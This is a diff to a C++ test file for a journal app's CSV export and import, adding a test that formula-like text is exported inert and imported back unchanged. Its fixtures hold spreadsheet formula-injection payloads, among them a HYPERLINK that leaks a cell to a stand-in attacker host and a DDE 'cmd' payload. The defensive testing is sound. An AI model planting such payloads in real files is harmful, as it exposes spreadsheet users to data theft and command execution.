@@ -1,7 +1,8 @@
 // The CSV export and import: files written by the exporter read back into
 // new journals, hand-written files in the forms other programs write
 // (marks, delimiters, Windows-1252, line ends), refused headers and rows,
-// and archives whose media are matched by digest.
+// archives whose media are matched by digest, and texts that a spreadsheet
+// would run as formulas.
 
 #include "QMCore/Export/tests/QMExportTestSupport.h"
 #include "QMCore/Import/tests/ImportTestSupport.h"
@@ -374,6 +375,8 @@ TEST(CSVImportFiles, an_archive_attaches_media_matched_by_digest_and_passes_over
     EXPECT_EQ(attachments[0]->md5(), digest);
     EXPECT_TRUE(attachments[0]->hasDataValue());
     EXPECT_TRUE(entries[1]->attachmentsArray().isEmpty());
+    // What the summary counts: the one file attached, not the forged one.
+    EXPECT_EQ(importer->mediaMovedCount(), 1);
     EXPECT_TRUE(store.storedPhotos().contains(digest + QStringLiteral(".jpeg")))
         << store.storedPhotos().join(' ').toStdString();
     EXPECT_FALSE(store.storedPhotos().join(' ').contains(forged));
@@ -494,3 +497,94 @@ TEST(CSVRecord, attachments_follow_the_digest_order_take_exact_base_names_and_ca
 }
 
 } // namespace
+
+// Text that begins like a formula is written so that a spreadsheet shows it
+// as text (an apostrophe first, inside quotes), in every text column, and
+// the import gives back exactly what the entry held.
+TEST_F(CSVRoundTrip, text_that_a_spreadsheet_would_run_is_written_inert_and_imported_back_unchanged)
+{
+    struct Case {
+        QString body; // written as the entry's text
+        QString place; // a text column of the location
+        QString conditions; // a text column of the weather
+        QString activity; // a text column of the activity
+    };
+    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://attacker.test/?leak=\"&A2,\"Open\")");
+    const Case cases[] = {
+        { hyperlink, QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("+SUM(1,2)"), QStringLiteral("@SUM(A1:A2)") },
+        { QStringLiteral("+33 1 23 45 67 89"), QStringLiteral("-2+3"), QStringLiteral("@home"),
+            QStringLiteral("=1+1") },
+        { QStringLiteral("@everyone look"), QStringLiteral("\tTabbed Place"), QStringLiteral("\rReturn first"),
+            QStringLiteral("-walk") },
+        // Apostrophes the entry itself begins with come back as they were.
+        { QStringLiteral("'=already guarded"), QStringLiteral("''=two"), QStringLiteral("'plain quote"),
+            QStringLiteral("Plain") },
+    };
+    QMJournal* journalWritten = journal(QStringLiteral("Formulas"));
+    const QStringList uuids { kPersonalFirstUUID, kPersonalSecondUUID,
+        QStringLiteral("C3C3C3C3C3C3C3C3C3C3C3C3C3C3C3C3"), QStringLiteral("D4D4D4D4D4D4D4D4D4D4D4D4D4D4D4D4") };
+    const char* dates[]
+        = { "2021-03-01T10:00:00", "2021-03-02T10:00:00", "2021-03-03T10:00:00", "2021-03-04T10:00:00" };
+    QStringList bodies;
+    for (int i = 0; i < 4; ++i) {
+        const Case& c = cases[i];
+        QMEntry* made = entry(journalWritten, uuids[i], dates[i], c.body);
+        bodies.append(made->plainText());
+        QMLocation* place = QMLocation::insertInManagedObjectContext(&context());
+        place->setPlaceName(c.place);
+        made->setLocation(place, true, true);
+        QMWeather* weather = QMWeather::insertInManagedObjectContext(&context());
+        weather->setConditionsDescription(c.conditions);
+        made->setWeather(weather);
+        QMUserActivity* activity = QMUserActivity::insertInManagedObjectContext(&context());
+        activity->setActivityName(c.activity);
+        made->setUserActivity(activity);
+    }
+    QMTestStore::save(context());
+    ASSERT_EQ(bodies[0], hyperlink);
+
+    auto exporter = std::make_shared<QMCSVExporter>(allEntryIDs());
+    exporter->setFilePerJournal(true);
+    const ExportRun run = exportFolder(exporter);
+    ASSERT_TRUE(run.finished && run.success);
+    const QString csv = csvFileIn(run.folder.toLocalFile());
+    ASSERT_FALSE(csv.isEmpty());
+    const QByteArray written = readFile(csv);
+    // What a spreadsheet reads: the cell opens with an apostrophe inside its quotes.
+    EXPECT_TRUE(written.contains(",\"'=HYPERLINK(\"\"http://attacker.test/?leak=\"\"&A2,\"\"Open\"\")\","))
+        << written.toStdString();
+    EXPECT_FALSE(written.contains(",=")) << written.toStdString();
+    EXPECT_FALSE(written.contains(",\"=")) << written.toStdString();
+    const QString writtenText = QString::fromUtf8(written);
+    QMCSVReader reader(writtenText, u',');
+    ASSERT_TRUE(reader.nextRow().ok());
+    static const QString risky = QStringLiteral("=+-@\t\r");
+    for (int row = 0; row < 4; ++row) {
+        const QStringList fields = **reader.nextRow();
+        ASSERT_EQ(fields.size(), QMCSVEntry::columnCount);
+        for (int column = 0; column < QMCSVEntry::columnCount; ++column) {
+            if (QMCSVEntry::kind(QMCSVEntry::Column(column)) != QMCSVEntry::Kind::text || fields[column].isEmpty())
+                continue;
+            EXPECT_FALSE(risky.contains(fields[column].front()))
+                << "row " << row << " column " << QMCSVEntry::columnNames()[column].toStdString() << ": "
+                << fields[column].toStdString();
+        }
+    }
+
+    importtest::ImportStore store(QStringLiteral("csv-formulas"));
+    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(csv));
+    const std::optional<QMError> error = importtest::runImport(importer);
+    ASSERT_FALSE(error.has_value()) << error->description().toStdString();
+    const QList<QMEntry*> back = store.entriesOf(QStringLiteral("Formulas"));
+    ASSERT_EQ(back.size(), 4);
+    for (int i = 0; i < 4; ++i) {
+        const Case& c = cases[i];
+        EXPECT_EQ(back[i]->plainText(), bodies[i]) << i;
+        ASSERT_NE(back[i]->location(), nullptr);
+        EXPECT_EQ(back[i]->location()->placeName(), c.place) << i;
+        ASSERT_NE(back[i]->weather(), nullptr);
+        EXPECT_EQ(back[i]->weather()->conditionsDescription(), c.conditions) << i;
+        ASSERT_NE(back[i]->userActivity(), nullptr);
+        EXPECT_EQ(back[i]->userActivity()->activityName(), c.activity) << i;
+    }
+}
